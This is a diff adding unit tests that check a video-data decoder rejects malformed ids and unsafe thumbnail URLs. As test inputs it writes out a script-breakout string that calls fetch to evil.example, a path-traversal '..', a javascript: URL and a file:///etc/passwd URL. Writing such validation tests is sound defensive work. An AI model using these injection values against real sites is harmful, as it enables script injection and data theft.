@@ -97,4 +97,31 @@ describe('Video.fromJson', () => {
     expect(error).toBeInstanceOf(DecodeError);
     expect(error).toMatchObject({ record: 'Video', field });
   });
+
+  it.each([
+    ['a quote that would end a script string', "x'});fetch('//evil.example');({a:'"],
+    ['a path step', '..'],
+    ['ten characters', 'vid0000001'],
+    ['twelve characters', 'vid000000001'],
+    ['a slash', 'vid0000000/'],
+    ['a space', 'vid 0000001'],
+    ['nothing', ''],
+  ])('keeps a video whose id holds %s, without the id', (_name, videoId) => {
+    const fromPlaylist = Video.fromJson(playlistEntry({ resourceId: { videoId } }));
+    const fromSearch = Video.fromJson(searchResult({ kind: 'youtube#video', videoId }));
+    expect([fromPlaylist.videoId, fromSearch.videoId]).toEqual([undefined, undefined]);
+    expect(fromPlaylist.title).toBe('Tafsir &amp; uitleg');
+  });
+
+  it.each([
+    ['data:image/svg+xml;base64,PHN2Zz4=', undefined],
+    ['javascript:alert(1)', undefined],
+    ['file:///etc/passwd', undefined],
+    ['//i.example/x.jpg', undefined],
+    ['/local.jpg', undefined],
+    ['http://i.example/x.jpg', 'http://i.example/x.jpg'],
+    ['HTTPS://i.example/x.jpg', 'HTTPS://i.example/x.jpg'],
+  ])('takes the thumbnail %s as %s', (url, kept) => {
+    expect(Video.fromJson(playlistEntry({ thumbnails: { default: { url } } })).thumbnailUrl).toBe(kept);
+  });
 });
